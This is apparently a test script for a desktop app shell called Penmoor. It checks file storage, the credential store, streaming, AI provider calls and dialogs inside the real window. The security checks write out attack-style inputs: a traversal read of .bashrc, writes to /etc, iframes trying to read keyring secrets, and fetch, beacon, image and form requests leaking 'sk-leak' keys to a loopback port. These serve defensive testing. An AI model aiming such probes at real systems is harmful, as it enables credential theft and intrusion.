// What the shell's test build runs inside the real window: the page's own
// store, credential, HTTP and file code against the real bridge. It reads its
// orders from the data folder ("shell-test.json", written by the test), asks
// the test to act where a person would (a click, a dialog answer), and posts
// every result back to the test's HTTPS server through the bridge.
import { makeShellStorage, shellBridge, chooseStorage, hasShellBridge } from "../../../web/storage/store.js";
import { appVersion, saveTextFile, openExternal } from "../../../web/foundation/services.js";
import { netFetch, callProvider } from "../../../web/ai/call.js";
import { PROVIDERS } from "../../../web/ai/providers.js";

const results = {};
const record = (name, value) => {
  results[name] = value;
};
const settle = async (promise) => {
  try {
    return { ok: true, value: await promise };
  } catch (e) {
    return { ok: false, error: String(e && e.message ? e.message : e), name: e && e.name };
  }
};

async function main() {
  const bridge = shellBridge();
  record("firstScriptSaw", window.__firstScriptSaw);
  if (!bridge) return;
  const appData = await bridge.path.appDataDir();
  const orders = JSON.parse(await bridge.fs.readTextFile(appData + "/shell-test.json"));
  if (orders.page) return location.replace(orders.page); // another test's page (build.mjs)
  const base = `https://127.0.0.1:${orders.port}`;
  const post = (path, body) =>
    netFetch(base + path, { method: "POST", headers: { "content-type": "application/json" }, body: JSON.stringify(body) });
  const step = async (name) => {
    const r = await post("/step", { name });
    await r.text();
  };
  const report = async () => {
    await bridge.fs.writeTextFile(appData + "/shell-test-report.json", JSON.stringify(results));
    await (await post("/report", results)).text();
  };
  if (orders.run === "close") return closeWhileBusy({ base, step });
  try {
    await (orders.run === 1 ? firstRun : secondRun)(bridge, { appData, base, post, step, orders });
  } catch (e) {
    record("scenarioError", String(e && e.stack ? e.stack : e));
  }
  await report();
}

// Requests left on their way when the person closes the window: some still
// waiting for the server's answer, some reading a stream that has begun, one
// answer that the AI is still writing. The test closes the window meanwhile.
async function closeWhileBusy({ base, step }) {
  const held = (name) => netFetch(`${base}/held?name=${name}`);
  const reading = async (name) => {
    const r = await held(name);
    const reader = r.body.getReader();
    await reader.read();
    reader.read().catch(() => {});
  };
  const waiting = ["wait-1", "wait-2", "wait-3"].map((n) => held(n).catch(() => {}));
  await Promise.all(["stream-1", "stream-2"].map(reading));
  PROVIDERS.openai.baseUrl = base + "/held/ai";
  const collab = { id: "close-check", providerId: "openai", modelId: "gpt-6-sol", apiKey: "sk-close-check", enabled: true };
  const answering = callProvider(collab, "", "Say something.", { feature: "test", onText: () => {} }).catch(() => {});
  void waiting, answering;
  await step("in-flight");
}

async function firstRun(bridge, { appData, base, post, step, orders }) {
  record("secureContext", window.isSecureContext);
  record("origin", location.origin);
  record("identity", [await bridge.app.getName(), await bridge.app.getIdentifier(), await bridge.app.getVersion()]);
  record("appVersion", await appVersion());
  record("paths", {
    appData,
    home: await bridge.path.homeDir(),
    documents: await bridge.path.documentDir(),
    cache: await bridge.path.cacheDir(),
    joined: await bridge.path.join(appData, "a", "..", "b.json"),
  });
  record("innerWidth", window.innerWidth);

  // The page's own file store, as the application chooses it.
  chooseStorage();
  record("hasShellBridge", hasShellBridge);
  const store = makeShellStorage(bridge);
  await store.set("shell-test:note", "written by the page");
  record("storeGet", await store.get("shell-test:note"));
  record("storeMissing", await store.get("shell-test:never"));
  await store.set("shell-test:kept", "for the next run");
  localStorage.setItem("pm:shell-test", "kept across runs");
  sessionStorage.setItem("pm:shell-session", "for this run");
  record("sessionStorage", sessionStorage.getItem("pm:shell-session"));

  // Writes to one file in a burst land in the order issued.
  const burst = [];
  for (let i = 0; i < 40; i++) burst.push(bridge.fs.writeTextFile(appData + "/burst.json", JSON.stringify({ i })));
  await Promise.all(burst);
  record("burst", JSON.parse(await bridge.fs.readTextFile(appData + "/burst.json")).i);
  await bridge.fs.writeTextFile(appData + "/private.json", "x", { mode: 0o600 });
  record("stat", await bridge.fs.stat(appData + "/private.json"));
  record("readDir", (await bridge.fs.readDir(appData)).map((e) => e.name).sort());

  // A large file's bytes, every value among them, come back whole; one replaced
  // while it is read comes back as one file or the other, never a mix.
  const sha256 = async (bytes) => [...new Uint8Array(await crypto.subtle.digest("SHA-256", bytes))].map((b) => b.toString(16).padStart(2, "0")).join("");
  const big = await bridge.fs.readFile(appData + "/big.bin");
  record("bigFile", { length: big.length, sha256: await sha256(big) });
  const reading = bridge.fs.readFile(appData + "/big-replaced.bin");
  const replacing = bridge.fs.writeTextFile(appData + "/big-replaced.bin", "replaced while it was read");
  const [replaced] = await Promise.all([reading, replacing]);
  record("bigReplaced", { length: replaced.length, sha256: await sha256(replaced) });

  // Refusals: outside the folder scope, off the list, outside the HTTP allow-list.
  const home = await bridge.path.homeDir();
  record("refused", {
    etc: await settle(bridge.fs.writeTextFile("/etc/penmoor-test", "x")),
    home: await settle(bridge.fs.writeTextFile(home + "/outside.txt", "x")),
    traversal: await settle(bridge.fs.readTextFile(appData + "/../../../.bashrc")),
    documents: await settle(bridge.fs.writeTextFile((await bridge.path.documentDir()) + "/loose.md", "x")),
    rename: await settle(bridge.core.invoke("fs.rename", { from: appData + "/a", to: appData + "/b" })),
    plainHttp: await settle(netFetch(base.replace("https:", "http:") + "/echo")),
    unlisted: await settle(netFetch("https://example.com/")),
    badLink: await settle(bridge.opener.openUrl("ftp://example.com/file")),
  });

  // Files are the owner's only, whatever bits the page asks for; the backup folder too.
  await bridge.fs.writeTextFile(appData + "/setuid.json", "x", { mode: 0o4777 });
  await bridge.fs.mkdir((await bridge.path.documentDir()) + "/Penmoor Backups", { recursive: true });

  // Frames get nothing from the bridge: a sandboxed frame with a script of its
  // own, and a plain frame whose own message handler is called without the
  // top page's token. Nor does a call of the top page that lacks it.
  await bridge.keyring.set("shell-test-frame", "sk-frame-secret");
  const handler = window.webkit.messageHandlers.penmoor;
  // The shell's envelope comes back as the message of a refusal.
  const raw = (win, call) =>
    settle(win.webkit.messageHandlers.penmoor.postMessage(JSON.stringify(call)).then(
      (r) => ({ resolved: r }),
      (e) => JSON.parse(e.message),
    ));
  const frameHeard = [];
  const onFrameMessage = (e) => frameHeard.push(e.data);
  window.addEventListener("message", onFrameMessage);
  const sandboxed = document.createElement("iframe");
  sandboxed.setAttribute("sandbox", "allow-scripts");
  sandboxed.srcdoc = `<script>
    const h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.penmoor;
    const go = (call) => h ? h.postMessage(JSON.stringify(call)).then((r) => r, (e) => "failed: " + e) : Promise.resolve("no handler");
    Promise.all([
      go({ op: "fs.readTextFile", args: { path: ${JSON.stringify(appData + "/shell-test.json")} } }),
      go({ op: "keyring.get", args: { ref: "shell-test-frame" } }),
      go({ op: "fs.writeTextFile", args: { path: ${JSON.stringify(appData + "/from-a-frame.json")}, text: "x" } }),
    ]).then((r) => parent.postMessage({ sandboxed: r }, "*"));
  </script>`;
  document.body.appendChild(sandboxed);
  const plain = document.createElement("iframe");
  document.body.appendChild(plain);
  const plainWin = plain.contentWindow;
  const plainCalls = [
    await raw(plainWin, { op: "fs.readTextFile", args: { path: appData + "/shell-test.json" } }),
    await raw(plainWin, { op: "keyring.get", args: { ref: "shell-test-frame" } }),
    await raw(plainWin, { op: "fs.writeTextFile", args: { path: appData + "/from-a-frame.json", text: "x" } }),
  ];
  const topWithoutToken = await raw(window, { op: "keyring.get", args: { ref: "shell-test-frame" } });
  await new Promise((r) => setTimeout(r, 1000));
  window.removeEventListener("message", onFrameMessage);
  let sandboxedShows = null;
  try {
    sandboxedShows = sandboxed.contentDocument ? sandboxed.contentDocument.body.innerHTML : "another origin";
  } catch {
    sandboxedShows = "another origin";
  }
  record("frames", {
    handlerInTop: !!handler,
    sandboxedHeard: frameHeard,
    sandboxedShows,
    plain: plainCalls,
    topWithoutToken,
    frameWrote: await bridge.fs.exists(appData + "/from-a-frame.json"),
  });
  sandboxed.remove();
  plain.remove();
  await bridge.keyring.delete("shell-test-frame");

  // The web view loads nothing outside the application's own scheme: the
  // allow-list of the HTTP service is the only way out, even for a script that
  // tries a plain-http host on loopback with a key in the address.
  const leak = `http://127.0.0.1:${orders.leakPort}`;
  const leaks = {};
  leaks.fetch = await settle(fetch(`${leak}/fetch?key=sk-leak`).then((r) => r.status));
  leaks.image = await new Promise((resolve) => {
    const img = new Image();
    img.onload = () => resolve("loaded");
    img.onerror = () => resolve("refused");
    img.src = `${leak}/image?key=sk-leak`;
  });
  leaks.beacon = navigator.sendBeacon(`${leak}/beacon?key=sk-leak`, "key=sk-leak");
  const form = document.createElement("form");
  form.method = "POST";
  form.action = `${leak}/form?key=sk-leak`;
  form.innerHTML = '<input name="key" value="sk-leak">';
  document.body.appendChild(form);
  form.submit();
  leaks.httpsFetch = await settle(fetch(`${base}/echo?key=sk-leak`).then((r) => r.status));
  await new Promise((r) => setTimeout(r, 1500));
  form.remove();
  leaks.stillHere = location.href;
  record("leaks", leaks);

  // A link swapped in while the page writes never lets a write out of the
  // data folder (the test swaps appData/race for a link to a folder outside).
  await bridge.fs.mkdir(appData + "/race", { recursive: true });
  await step("race-start");
  let raceWritten = 0;
  let raceRefused = 0;
  for (let round = 0; round < 200; round++) {
    const writes = [];
    for (let i = 0; i < 50; i++) writes.push(settle(bridge.fs.writeTextFile(`${appData}/race/f${i}.json`, `round ${round}`)));
    for (const w of await Promise.all(writes)) w.ok ? raceWritten++ : raceRefused++;
  }
  await step("race-stop");
  record("race", { written: raceWritten, refused: raceRefused });

  // The credential store.
  await bridge.keyring.set("shell-test-ref", "sk-test-123");
  record("keyringGet", await bridge.keyring.get("shell-test-ref"));
  await bridge.keyring.delete("shell-test-ref");
  record("keyringAfterDelete", await settle(bridge.keyring.get("shell-test-ref")));
  record("keyringDeleteMissing", await settle(bridge.keyring.delete("shell-test-ref")));
  await bridge.keyring.set("shell-test-persist", "sk-kept-456");

  // Streaming: each chunk must reach the page before the server sends the next.
  const res = await netFetch(base + "/stream");
  record("streamHead", [res.status, res.headers.get("content-type")]);
  const reader = res.body.getReader();
  const decoder = new TextDecoder();
  const pieces = [];
  for (;;) {
    const { done, value } = await reader.read();
    if (done) break;
    const text = decoder.decode(value, { stream: true });
    pieces.push(text);
    if (text.includes("chunk")) await (await post("/ack", { got: text })).text();
  }
  record("stream", pieces.join(""));

  // An AI answer through the provider call: shown piece by piece as it is
  // written, not all at once at the end (the check server stands in for the service).
  PROVIDERS.openai.baseUrl = base + "/v1";
  const shown = [];
  const answer = await settle(
    callProvider({ id: "shell-check", providerId: "openai", modelId: "gpt-6-sol", apiKey: "sk-shell-check", enabled: true }, "Be brief.", "Say something.", {
      feature: "test",
      onText: (text) => {
        shown.push(text);
        post("/ack", { got: text }).then((r) => r.text());
      },
    }),
  );
  record("aiAnswer", { answer, shown });

  // Cancelling a transfer in the middle ends it at the server.
  const controller = new AbortController();
  const hanging = await netFetch(base + "/hang", { signal: controller.signal });
  const hangReader = hanging.body.getReader();
  record("hangFirst", decoder.decode((await hangReader.read()).value));
  const pending = settle(hangReader.read());
  controller.abort();
  record("hangAborted", await pending);
  record("hangClosedAtServer", await (await netFetch(base + "/hang-closed")).json());
  const early = new AbortController();
  early.abort();
  record("abortedBeforeSend", await settle(netFetch(base + "/echo", { signal: early.signal })));

  // Cookies, the user agent and a JSON answer.
  await (await netFetch(base + "/set-cookie")).text();
  record("echo", await (await netFetch(base + "/echo", { headers: { "x-test": "1" } })).json());
  record("postEcho", await (await post("/echo-body", { hello: "wörld" })).json());
  record("notFound", (await netFetch(base + "/missing")).status);

  // The page's own assets: module scripts and the pdf.js worker run.
  const worker = await fetch("vendor/pdfjs/pdf.worker.min.mjs");
  record("workerType", worker.headers.get("content-type"));
  record("workerStarts", await new Promise((resolve) => {
    const w = new Worker("vendor/pdfjs/pdf.worker.min.mjs", { type: "module" });
    const timer = setTimeout(() => resolve("no message"), 10000);
    w.onmessage = (e) => {
      clearTimeout(timer);
      resolve(e.data && e.data.action);
      w.terminate();
    };
    w.onerror = (e) => {
      clearTimeout(timer);
      resolve("error: " + (e.message || "failed"));
    };
  }));
  record("unknownPath", (await (await fetch("settings")).text()).includes("Penmoor shell check"));

  // Events come back to the window's listeners.
  let delivered;
  const got = new Promise((resolve) => (delivered = resolve));
  await bridge.event.listen("shell-test", (e) => delivered(e.payload));
  await bridge.event.emit("shell-test", { n: 1 });
  record("event", await got);

  // Links: the opener, a target="_blank" click, and a link that would leave the page.
  record("openExternal", await openExternal("https://penmoor.app/#download"));
  document.getElementById("blank-link").click();
  document.getElementById("same-link").click();
  await new Promise((r) => setTimeout(r, 500));
  record("stillHere", location.href);
  const frame = document.createElement("iframe");
  frame.src = "https://penmoor.app/in-a-frame";
  document.body.appendChild(frame);
  await new Promise((r) => setTimeout(r, 500));
  let frameAddress;
  try {
    frameAddress = frame.contentWindow.location.href;
  } catch {
    frameAddress = "another origin";
  }
  record("remoteFrame", frameAddress);
  frame.remove();

  // The native yes-or-no question behind confirm(): OK, then Cancel.
  await step("confirm-ok");
  record("confirmOk", await confirm("Sort the guide again?"));
  await step("confirm-cancel");
  record("confirmCancel", await confirm("Sort the guide again?"));

  // Save As: the picked path may be written, and only that path.
  await step("save-dialog");
  record("saved", await settle(saveTextFile("picked.md", "# Saved through the dialog\n")));
  const picked = await bridge.core.invoke("path.join", { paths: [await bridge.path.documentDir(), "picked.md"] });
  record("writePickedAgain", await settle(bridge.fs.writeTextFile(picked, "# Saved twice\n")));
  record("writeBeside", await settle(bridge.fs.writeTextFile(picked + ".bak", "x")));

  // The clipboard, from a click of the person.
  const copied = new Promise((resolve) => {
    document.getElementById("copy").addEventListener(
      "click",
      async () => resolve(await settle(navigator.clipboard.writeText("copied in the shell"))),
      { once: true },
    );
  });
  await step("click-copy");
  record("clipboard", await copied);
}

async function secondRun(bridge, { appData }) {
  const store = makeShellStorage(bridge);
  record("storeKept", await store.get("shell-test:kept"));
  record("localStorageKept", localStorage.getItem("pm:shell-test"));
  record("sessionStorageGone", sessionStorage.getItem("pm:shell-session"));
  record("keyringKept", await settle(bridge.keyring.get("shell-test-persist")));
  await bridge.keyring.delete("shell-test-persist");
  record("appData", appData);
  const orders = JSON.parse(await bridge.fs.readTextFile(appData + "/shell-test.json"));
  // The load filter, kept compiled from the first start, still holds the web view in.
  if (orders.leakPort) {
    const leak = `http://127.0.0.1:${orders.leakPort}`;
    record("leaksLater", {
      fetch: await settle(fetch(`${leak}/fetch-later?key=sk-leak`).then((r) => r.status)),
      image: await new Promise((resolve) => {
        const img = new Image();
        img.onload = () => resolve("loaded");
        img.onerror = () => resolve("refused");
        img.src = `${leak}/image-later?key=sk-leak`;
      }),
    });
  }
  record("cookieKept", await (await netFetch(`https://127.0.0.1:${orders.port}/echo`)).json());
  const picked = await bridge.core.invoke("path.join", { paths: [await bridge.path.documentDir(), "picked.md"] });
  record("pickedAfterRestart", await settle(bridge.fs.writeTextFile(picked, "x")));
  record("quitCheckBefore", localStorage.getItem("pm:quit-check"));
  record("afterSweep", (await bridge.fs.readDir(appData)).map((e) => e.name).sort());
  localStorage.setItem("pm:quit-check", "written just before Quit");
}

main();
